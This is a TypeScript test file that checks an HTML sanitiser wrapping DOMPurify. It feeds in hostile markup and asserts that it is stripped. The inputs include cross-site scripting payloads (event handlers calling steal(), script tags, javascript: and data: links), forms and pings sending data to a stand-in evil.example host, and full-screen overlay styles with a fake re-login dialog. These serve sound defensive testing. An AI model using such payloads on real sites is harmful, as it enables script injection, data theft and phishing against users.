/*
 * Feeds hostile and harmless HTML to sanitizeHtml and inspects what survives. The first group
 * covers scripts, link schemes and embedded content; the second covers forms, image maps, style
 * sheets and inline styles that could lift content above the app. Results are mostly read back
 * through parse as elements. The tests share one dompurify instance, loaded on the first non-empty
 * call and kept by the sanitiser module with its style hook.
 */
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from '@utils/html_sanitizer';

/**
 * Reading through a detached div lets the assertions look at elements and attributes, whatever the
 * order or quoting of the returned markup.
 */
function parse(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = html;
  return box;
}

describe('sanitizeHtml', () => {
  it('removes scripts, event handlers and javascript: links while a video block survives', async () => {
    const dirty =
      '<p onclick="steal()">公告</p>' +
      '<script>alert(1)</script>' +
      '<a href="javascript:alert(2)">点我</a>' +
      '<img src="https://oss.example/a.png#7" width="343" height="auto" onerror="steal()">' +
      '<video controls width="343" height="202" poster="https://oss.example/p.jpg">' +
      '<source src="https://oss.example/v.mp4#9" type="video/mp4"></video>';
    const box = parse(await sanitizeHtml(dirty));

    expect(box.querySelector('script')).toBeNull();
    // "alert" is in the pattern because the script's text has to go with its tag; left behind, it
    // would show as page text.
    expect(box.innerHTML).not.toMatch(/onclick|onerror|javascript:|steal|alert/);
    expect(box.querySelector('p')?.textContent).toBe('公告');
    // The link itself must survive without its href: were the element gone, the optional chain
    // would give undefined, which is not false.
    expect(box.querySelector('a')?.hasAttribute('href')).toBe(false);

    const img = box.querySelector('img');
    expect([img?.getAttribute('src'), img?.getAttribute('width'), img?.getAttribute('height')]).toEqual([
      'https://oss.example/a.png#7',
      '343',
      'auto',
    ]);
    const video = box.querySelector('video');
    expect([
      video?.getAttribute('width'),
      video?.getAttribute('height'),
      video?.hasAttribute('controls'),
    ]).toEqual(['343', '202', true]);
    expect(video?.querySelector('source')?.getAttribute('src')).toBe('https://oss.example/v.mp4#9');
  });

  // Null means the href was removed. "/news/1" and "#top" pass because they start with no letter.
  // DOMPurify strips whitespace before the address test, so the space before "JaVaScRiPt" does not
  // help it through. DOMPurify's default pattern would accept tel:, mailto: and ftp:; the
  // sanitiser's own pattern does not.
  it.each<[string, string | null]>([
    ['https://example.com/a', 'https://example.com/a'],
    ['http://example.com/a', 'http://example.com/a'],
    ['/news/1', '/news/1'],
    ['#top', '#top'],
    [' JaVaScRiPt:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['vbscript:x', null],
    ['tel:10086', null],
    ['mailto:a@b.c', null],
    ['ftp://example.com', null],
  ])('a link to %j keeps %j', async (href, expected) => {
    const box = parse(await sanitizeHtml(`<a href="${href}">x</a>`));
    expect(box.querySelector('a')?.getAttribute('href') ?? null).toBe(expected);
  });

  it('drops frames and embedded objects, and gives "" for nothing', async () => {
    const box = parse(
      await sanitizeHtml(
        '<iframe src="https://x.example"></iframe><object data="x.swf"></object><b>正文</b>',
      ),
    );
    expect(box.innerHTML).toBe('<b>正文</b>');
    // Empty input is answered before the library is asked for.
    expect(await sanitizeHtml('')).toBe('');
  });
});

describe('platform HTML cannot take the page or the screen', () => {
  // One selector list, so a single query finds any of these elements. Type selectors here match in
  // every namespace, which is how the style element inside SVG is caught as well.
  const controls =
    'form, input, button, select, option, textarea, fieldset, output, datalist, area, map, style, dialog';
  // DOMPurify by default keeps the children of a tag it removes, so dropping a form alone would
  // leave its input and button behind. That is why containers and the controls within them both
  // appear in the rows.
  it.each<[string, string]>([
    [
      'a form posting elsewhere',
      '<form action="https://evil.example/steal" method="post"><input name="q"><button>提交</button></form>',
    ],
    ['an action-less form', '<form><input name="q" value="x"><button type="submit">刷新</button></form>'],
    ['a lone input', '<input name="q" autofocus>'],
    ['a button with its own target', '<button formaction="https://evil.example/b" form="f">去</button>'],
    [
      'a select and a text area',
      '<select name="s"><option>1</option></select><textarea name="t">x</textarea>',
    ],
    [
      'controls in a fieldset',
      '<fieldset><legend>表</legend><output>1</output><datalist id="d"></datalist></fieldset>',
    ],
    [
      'an image map',
      '<map name="m"><area href="https://evil.example/a" shape="rect" coords="0,0,99,99"></map>',
    ],
    ['a style sheet', '<style>body{display:none}</style><p>正文</p>'],
    ['a dialog shown open', '<dialog open><p>请重新登录</p></dialog><p>正文</p>'],
    ['a style sheet in SVG', '<svg><style>*{position:fixed}</style><rect width="9" height="9"></rect></svg>'],
  ])('%s leaves no control, map or sheet', async (_name, html) => {
    const box = parse(await sanitizeHtml(html));
    expect(box.querySelectorAll(controls)).toHaveLength(0);
    // Looks for leftovers on elements that remain, such as a target address or a submit attribute.
    expect(box.innerHTML).not.toMatch(/evil\.example|formaction|action=|autofocus/);
  });

  // Columns are the style, the position left and the z-index left; an empty string means the
  // property is gone. 99999 is cut to the cap of 10, while 5 and -2 stay because the cap works
  // upwards only. calc(99999) is no plain integer, so it is dropped instead of capped.
  it.each<[string, string, string]>([
    ['position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;color:red', '', '10'],
    ['position: STICKY !important; top: 0', '', ''],
    ['position:-webkit-sticky', '', ''],
    ['inset:0;position:fixed', '', ''],
    ['position:relative;z-index:5', 'relative', '5'],
    ['position:absolute;z-index:-2', 'absolute', '-2'],
    ['z-index: calc(99999)', '', ''],
    ['z-index: auto', '', 'auto'],
  ])('style %j keeps position %j and z-index %j', async (style, position, zIndex) => {
    const el = parse(await sanitizeHtml(`<div style="${style}">块</div>`)).querySelector('div')!;
    expect([el.style.position, el.style.zIndex]).toEqual([position, zIndex]);
    expect(el.textContent).toBe('块');
  });

  it('keeps other styles, and drops the map of a picture and pings of a link', async () => {
    const box = parse(
      await sanitizeHtml(
        '<p style="color: red; position: fixed">字</p><img src="https://p.example/1.png" usemap="#m">' +
          '<a href="https://a.example/" ping="https://evil.example/p" target="_top">链</a><div popover>弹</div>',
      ),
    );
    // The attribute is rewritten from the engine's own serialisation of what is left, hence the
    // closing semicolon.
    expect(box.querySelector('p')!.getAttribute('style')).toBe('color: red;');
    expect(box.querySelector('img')!.hasAttribute('usemap')).toBe(false);
    const a = box.querySelector('a')!;
    // Losing ping must not cost the link its ordinary address.
    expect([a.getAttribute('href'), a.hasAttribute('ping')]).toEqual(['https://a.example/', false]);
    expect(box.querySelector('[popover]')).toBeNull();
  });
});
